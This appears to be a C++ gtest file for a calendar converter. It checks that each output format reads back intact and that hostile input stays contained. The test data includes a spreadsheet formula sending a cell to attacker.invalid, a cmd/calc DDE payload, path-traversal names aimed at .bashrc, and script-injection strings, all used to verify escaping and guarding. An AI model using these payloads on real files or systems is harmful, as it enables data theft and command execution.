// Every writer's output read back by an independent reader, on real calendars and on a hostile fixture.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <set>

#include "calendar-engine/commands/convert_test_support.h"

namespace calyvex::calendar_engine {
namespace {

namespace fs = std::filesystem;
using testing::read_file;
using testing::ScratchFolder;

const std::vector<std::string> FORMATS = {"ics", "csv", "mbox", "eml", "emlx", "html", "msg"};

// Chooses the shape of a format's output for output_of. ics, csv and mbox give one file named
// after the input. Any other format name, including ones not in FORMATS, gives a folder named
// after the input stem.
bool single_file(const std::string& format) {
    return format == "ics" || format == "csv" || format == "mbox";
}

// The output a format makes of an input: the file, or the per-item folder.
std::string output_of(const fs::path& out_dir, const std::string& stem, const std::string& format) {
    // For example, out_dir "/s/csv" with stem "Germany" and format "csv" gives
    // "/s/csv/Germany.csv". With format "eml" it gives "/s/eml/Germany", the folder the reader
    // then walks.
    return (out_dir / (single_file(format) ? stem + "." + format : stem)).string();
}

// One parameterised case: a calendar name resolved through testing::corpus_file, and the formats
// it is converted to. Some calendars take only a subset of FORMATS.
struct CorpusCase {
    std::string file;
    std::vector<std::string> formats;
};

// gtest calls this overload to print a failing parameter. Printing only the file name keeps the
// failure line readable instead of a byte dump of the struct.
void PrintTo(const CorpusCase& c, std::ostream* out) {
    *out << c.file;
}

class ConvertOutputs : public ::testing::TestWithParam<CorpusCase> {};

// For each format, the calendar is converted into its own folder, then the external reader
// compares the output with the input. The reader prints "ok N", and N must equal the engine's own
// TotalConverted. A dropped or extra item therefore fails even when every item the reader finds
// matches.
TEST_P(ConvertOutputs, read_back_by_independent_readers_equals_the_input) {
    const CorpusCase& corpus_case = GetParam();
    const fs::path input = testing::corpus_file(corpus_case.file);
    const std::string stem = input.stem().string();
    ScratchFolder scratch;
    for (const auto& format : corpus_case.formats) {
        const fs::path out_dir = scratch.path() / format;
        // Each format writes to a separate out_dir, but every run of the case uses the same
        // appdata folder under the scratch folder.
        auto run = testing::run_engine(testing::convert_arguments(input.string(), format, out_dir.string()),
                                       scratch.path() / "appdata");
        // ASSERT rather than EXPECT: a failed run leaves nothing to read back, so the case stops
        // at the first failing format.
        ASSERT_EQ(run.exit_code, 0) << format << ": " << run.out;
        auto answer = testing::answer_of(run);
        EXPECT_TRUE(answer["Success"].get<bool>()) << run.out;
        // Besides the output path, the reader gets the source calendar to compare against, plus
        // whatever flags named_zone_flags gives for this calendar's name.
        auto check = testing::read_back(format, output_of(out_dir, stem, format), {input.string()},
                                        testing::named_zone_flags(corpus_case.file));
        EXPECT_EQ(check.exit_code, 0) << corpus_case.file << " as " << format << ":\n" << check.out << check.err;
        EXPECT_EQ(check.out, "ok " + std::to_string(answer["TotalConverted"].get<int>()) + "\n");
    }
}

// Most calendars go through every format. mathBirthdays is limited to the three single-file
// formats, and issue42 to ics alone.
INSTANTIATE_TEST_SUITE_P(Corpus, ConvertOutputs,
                         ::testing::Values(CorpusCase{"python-recurring-ical-events/Germany.ics", FORMATS},
                                           CorpusCase{"node-ical/Office-2012-owa.ics", FORMATS},
                                           CorpusCase{"node-ical/utf8-french-calendar.ics", FORMATS},
                                           CorpusCase{"python-icalendar/issue_1549_binary_attachment.ics", FORMATS},
                                           CorpusCase{"python-icalendar/issue_127_categories_with_commas.ics", FORMATS},
                                           CorpusCase{"python-recurring-ical-events/issue_97_simple_todo.ics", FORMATS},
                                           CorpusCase{"python-recurring-ical-events/issue_97_simple_journal.ics",
                                                      FORMATS},
                                           CorpusCase{"ical4j/mathBirthdays.ics", {"ics", "csv", "mbox"}},
                                           CorpusCase{"python-recurring-ical-events/issue42.ics", {"ics"}}),
                         [](const ::testing::TestParamInfo<CorpusCase>& info) {
                             // gtest test names may hold only letters, digits and underscores, so
                             // every other character of the stem becomes '_'. For example,
                             // "Office-2012-owa.ics" gives "Office_2012_owa".
                             std::string name = fs::path(info.param.file).stem().string();
                             for (char& c : name) {
                                 // The cast to unsigned char keeps bytes of UTF-8 names from
                                 // reaching isalnum as negative values, which it does not accept.
                                 if (!std::isalnum(static_cast<unsigned char>(c))) {
                                     c = '_';
                                 }
                             }
                             return name;
                         });

// series.ics: series with deleted and added dates and an "every weekday" rule, items without an end, blanks around a
// summary, a zone the engine refuses and a meeting of many people. Every format gives the same starts, ends and
// texts; MSG holds the six series its pattern can express, decoded and compared with the source.
TEST(SeriesConvert, every_format_keeps_times_zones_texts_and_recurrences_as_the_source_has_them) {
    // series.ics comes from the test data folder rather than the corpus, so it is named through
    // testdata_file.
    const std::string input = testing::testdata_file("series.ics");
    ScratchFolder scratch;
    for (const auto& format : FORMATS) {
        const fs::path out_dir = scratch.path() / format;
        auto run = testing::run_engine(testing::convert_arguments(input, format, out_dir.string()),
                                       scratch.path() / "appdata");
        ASSERT_EQ(run.exit_code, 0) << format << ": " << run.out;
        // The engine refuses the zone whose rule repeats daily: its times are floating wall times in every format.
        std::vector<std::string> extra{"--dropped-zone", "Refused/Zone"};
        if (format == "msg") {
            // The count given to the reader matches the six series MSG can express, stated in the
            // comment above the test.
            extra.insert(extra.end(), {"--patterns", "6"});
        }
        auto check = testing::read_back(format, output_of(out_dir, "series", format), {input}, extra);
        EXPECT_EQ(check.exit_code, 0) << format << ":\n" << check.out << check.err;
        // Every format, msg included, must account for the same 12 items of series.ics.
        EXPECT_EQ(check.out, "ok 12\n") << format;
    }
}

// formula_cells.ics: texts a spreadsheet would run as formulas (a sum, a link that sends another cell away, a command)
// beside texts that only hold such characters further in. The reader refuses any cell that begins with a formula
// character and compares every text, its guard taken off, with the source.
TEST(FormulaCells, cells_a_spreadsheet_would_run_get_a_leading_quote_and_nothing_else_changes) {
    const std::string input = testing::testdata_file("formula_cells.ics");
    ScratchFolder scratch;
    const fs::path out_dir = scratch.path() / "csv";
    auto run =
        testing::run_engine(testing::convert_arguments(input, "csv", out_dir.string()), scratch.path() / "appdata");
    ASSERT_EQ(run.exit_code, 0) << run.out;
    // The independent reader strips each guard and compares texts with the source. The search
    // below pins the exact bytes written.
    auto check = testing::read_back("csv", (out_dir / "formula_cells.csv").string(), {input});
    EXPECT_EQ(check.exit_code, 0) << check.out << check.err;
    EXPECT_EQ(check.out, "ok 3\n");
    const std::string csv = read_file(out_dir / "formula_cells.csv");
    // Each pattern includes its surrounding commas or quotes so it matches a whole cell, not part
    // of a longer one. Cells holding a comma, quote or newline are wrapped in double quotes with
    // inner quotes doubled, and the guard quote sits inside the wrapping. "'-2+3\nsecond line"
    // shows a multi-line cell guarded only at its start. "a = b, ..." and "Room -1" stay unguarded
    // because their first character is not a formula character. "\r\nPlain 2+3=5," shows that rows
    // end in CRLF and that a row starting with a letter is left as is.
    for (const std::string guarded : {"\"'=HYPERLINK(\"\"http://attacker.invalid/?d=\"\"&B2,\"\"Open\"\")\"", ",'=2+3,",
                                      "\"'-2+3\nsecond line\"", ",'@SUM(A1),", "'+cmd|' /C calc'!A0,", ",'@home,",
                                      ",\"a = b, x-y + z @ noon\",", "\r\nPlain 2+3=5,", ",Room -1,"}) {
        EXPECT_NE(csv.find(guarded), std::string::npos) << guarded << " in\n" << csv;
    }
}

// Every test in this fixture converts hostile.ics. gtest builds a new fixture for each test, so
// each test gets a fresh scratch_ folder. Every run inside one test shares scratch_/appdata.
class HostileConvert : public ::testing::Test {
  protected:
    std::string hostile() const { return testing::testdata_file("hostile.ics"); }
    testing::ChildRun convert(const std::string& format, const fs::path& out_dir,
                              const std::map<std::string, std::string>& overrides = {}) {
        // The empty fourth argument and the overrides go to convert_arguments unchanged; overrides
        // adds or replaces command-line options for this run.
        return testing::run_engine(testing::convert_arguments(hostile(), format, out_dir.string(), "", overrides),
                                   scratch_.path() / "appdata");
    }
    ScratchFolder scratch_;
};

TEST_F(HostileConvert, hostile_text_stays_inside_the_output_folder_and_escaped) {
    for (const auto& format : FORMATS) {
        const fs::path out_dir = scratch_.path() / "out" / format;
        // Attachments are saved as separate files so that their hostile names actually reach the
        // file system and can be checked below.
        auto run = convert(format, out_dir, {{"--save-attachments-separately", "true"}});
        ASSERT_EQ(run.exit_code, 0) << run.out;
        auto check = testing::read_back(format, output_of(out_dir, "hostile", format), {hostile()});
        EXPECT_EQ(check.exit_code, 0) << format << ":\n" << check.out << check.err;
    }
    // Nothing was written outside the output folders, and no name from the calendar escaped its folder.
    for (const auto& entry : fs::recursive_directory_iterator(scratch_.path())) {
        const std::string path = entry.path().string();
        EXPECT_TRUE(path.starts_with((scratch_.path() / "out").string()) ||
                    path.starts_with((scratch_.path() / "appdata").string()))
            << path;
        EXPECT_NE(entry.path().filename(), ".bashrc");
        EXPECT_NE(entry.path().filename(), "escape.txt");
    }
    // Only the eml run's saved attachments are inspected. The set must hold exactly these two
    // names, and the renamed text file must keep its content unchanged.
    const fs::path saved = scratch_.path() / "out" / "eml" / "hostile_attachments";
    std::set<std::string> saved_names;
    for (const auto& entry : fs::recursive_directory_iterator(saved)) {
        if (entry.is_regular_file()) {
            saved_names.insert(entry.path().filename().string());
            if (entry.path().filename() == "_.._escape.txt") {
                EXPECT_EQ(read_file(entry.path()), "Hello, world!");
            }
        }
    }
    EXPECT_EQ(saved_names, (std::set<std::string>{"_.._escape.txt", "data.bin"}));

    // The untrusted HTML body goes into no page and no message; the subject's markup is escaped in HTML.
    for (const auto& entry : fs::recursive_directory_iterator(scratch_.path() / "out")) {
        // ICS output is skipped; only the other formats must leave out the untrusted body's
        // "alert(2)".
        if (!entry.is_regular_file() || entry.path().extension() == ".ics") {
            continue;
        }
        const std::string text = read_file(entry.path());
        EXPECT_EQ(text.find("alert(2)"), std::string::npos) << entry.path();
        if (entry.path().extension() == ".html") {
            EXPECT_EQ(text.find("<script>"), std::string::npos) << entry.path();
        }
    }
    // The page name begins with the item position 0001 and ends with the item's date. No slash or
    // angle bracket from the subject survives in it.
    const std::string page = read_file(scratch_.path() / "out" / "html" / "hostile" /
                                       "0001__.._.bashrc _script_alert(1)__script__2024-05-02.html");
    EXPECT_NE(page.find("&lt;script&gt;alert(1)&lt;/script&gt;"), std::string::npos);
}

TEST_F(HostileConvert, mbox_quotes_from_lines_the_mboxrd_way) {
    const fs::path out_dir = scratch_.path() / "out";
    ASSERT_EQ(convert("mbox", out_dir).exit_code, 0);
    const std::string mbox = read_file(out_dir / "hostile.mbox");
    // mboxrd adds one '>' to any body line matching '>*From '. So "From the start" gains one, and
    // lines already quoted once or twice gain one more.
    EXPECT_NE(mbox.find("\n>From the start\n"), std::string::npos);
    EXPECT_NE(mbox.find("\n>>From quoted once\n"), std::string::npos);
    EXPECT_NE(mbox.find("\n>>>From quoted twice\n"), std::string::npos);
    // The mbox uses bare LF line ends, so no carriage return may appear anywhere.
    EXPECT_EQ(mbox.find('\r'), std::string::npos);
    // git's own mboxrd reader gives the messages back with the quoting undone.
    const fs::path split = scratch_.path() / "split";
    fs::create_directories(split);
    // git mailsplit splits the file into numbered messages in the split folder and prints how many
    // it wrote, here 3.
    auto run = testing::run_program(
        "/usr/bin/git", {"mailsplit", "--mboxrd", "-o" + split.string(), (out_dir / "hostile.mbox").string()});
    ASSERT_EQ(run.exit_code, 0) << run.err;
    EXPECT_EQ(run.out, "3\n");
    const std::string third = read_file(split / "0003");
    EXPECT_NE(third.find("\nFrom the start\n"), std::string::npos);
    // The third message holds the quoted lines. Undoing the quoting removes exactly one '>', so
    // the once-quoted line is back to a single '>'.
    EXPECT_NE(third.find("\n>From quoted once\n"), std::string::npos);
}

TEST_F(HostileConvert, an_existing_file_or_link_at_the_output_name_is_neither_overwritten_nor_followed) {
    const fs::path out_dir = scratch_.path() / "out";
    fs::create_directories(out_dir);
    testing::ScratchFolder elsewhere;
    const std::string victim = elsewhere.write("victim.txt", "keep me");
    {
        std::ofstream existing(out_dir / "hostile.ics");
        existing << "mine";
    }
    // The second candidate name is a symlink to a file outside the output folder. Following it
    // would overwrite "keep me".
    fs::create_symlink(victim, out_dir / "hostile (2).ics");
    auto run = convert("ics", out_dir);
    ASSERT_EQ(run.exit_code, 0) << run.out;
    // The engine steps past both the plain file and the link and writes the third free name,
    // reporting only that path.
    EXPECT_EQ(testing::answer_of(run)["ConvertedFiles"],
              nlohmann::json::array({(out_dir / "hostile (3).ics").string()}));
    EXPECT_EQ(read_file(out_dir / "hostile.ics"), "mine");
    EXPECT_EQ(read_file(victim), "keep me");
}

// A folder the run cannot make fails the run with its reason in the answer, for every kind of output: a file where
// the output folder or the per-item folder goes, and a place where even root cannot make a folder.
TEST_F(HostileConvert, an_output_folder_that_cannot_be_made_fails_with_its_reason) {
    const fs::path blocked = scratch_.path() / "blocked";
    { std::ofstream(blocked) << "a file"; }
    const fs::path out_dir = scratch_.path() / "out";
    fs::create_directories(out_dir);
    { std::ofstream(out_dir / "hostile") << "a file where the item folder goes"; }
    struct Case {
        std::string format;
        fs::path out_dir;
        std::string error;
    };
    // For ics the failure is at the output folder itself. For eml it happens either there or at
    // the per-item folder. png goes under /proc, where making a folder fails even for root. The
    // text after ": " comes from the system and varies, so only the prefix is compared unless the
    // reason is the engine's own "not a folder".
    const Case cases[] = {
        {"ics", blocked, "Cannot create folder " + blocked.string() + ": "},
        {"eml", blocked, "Cannot create folder " + blocked.string() + ": "},
        {"eml", out_dir, "Cannot create folder " + (out_dir / "hostile").string() + ": not a folder"},
        {"html", out_dir, "Cannot create folder " + (out_dir / "hostile").string() + ": not a folder"},
        {"msg", out_dir, "Cannot create folder " + (out_dir / "hostile").string() + ": not a folder"},
        {"png", "/proc/calyvex-out", "Cannot create folder /proc/calyvex-out: "},
    };
    for (const auto& c : cases) {
        auto run = convert(c.format, c.out_dir);
        // A failed run still exits with 1 and prints a JSON answer: Success false and an empty
        // ConvertedFiles.
        EXPECT_EQ(run.exit_code, 1) << c.format << " " << run.out << run.err;
        auto answer = testing::answer_of(run);
        ASSERT_TRUE(answer.is_object()) << c.format << " into " << c.out_dir << ": " << run.out;
        EXPECT_TRUE(answer["Error"].get<std::string>().starts_with(c.error)) << answer["Error"];
        EXPECT_EQ(answer["Success"], false);
        EXPECT_EQ(answer["ConvertedFiles"], nlohmann::json::array());
    }
}

TEST_F(HostileConvert, without_attachments_the_outputs_carry_none) {
    for (const std::string format : {"ics", "mbox", "html"}) {
        const fs::path out_dir = scratch_.path() / format;
        // Attachments are dropped at conversion, and the reader's --no-attachments makes it
        // require their absence.
        auto run = convert(format, out_dir, {{"--migrate-without-attachments", "true"}});
        ASSERT_EQ(run.exit_code, 0) << run.out;
        auto check =
            testing::read_back(format, output_of(out_dir, "hostile", format), {hostile()}, {"--no-attachments"});
        EXPECT_EQ(check.exit_code, 0) << format << ":\n" << check.out << check.err;
    }
    // Without attachments the HTML page gets no companion "_files" folder beside it.
    EXPECT_FALSE(fs::exists(scratch_.path() / "html" / "hostile" /
                            "0001__.._.bashrc _script_alert(1)__script__2024-05-02_files"));
}

}  // namespace
}  // namespace calyvex::calendar_engine
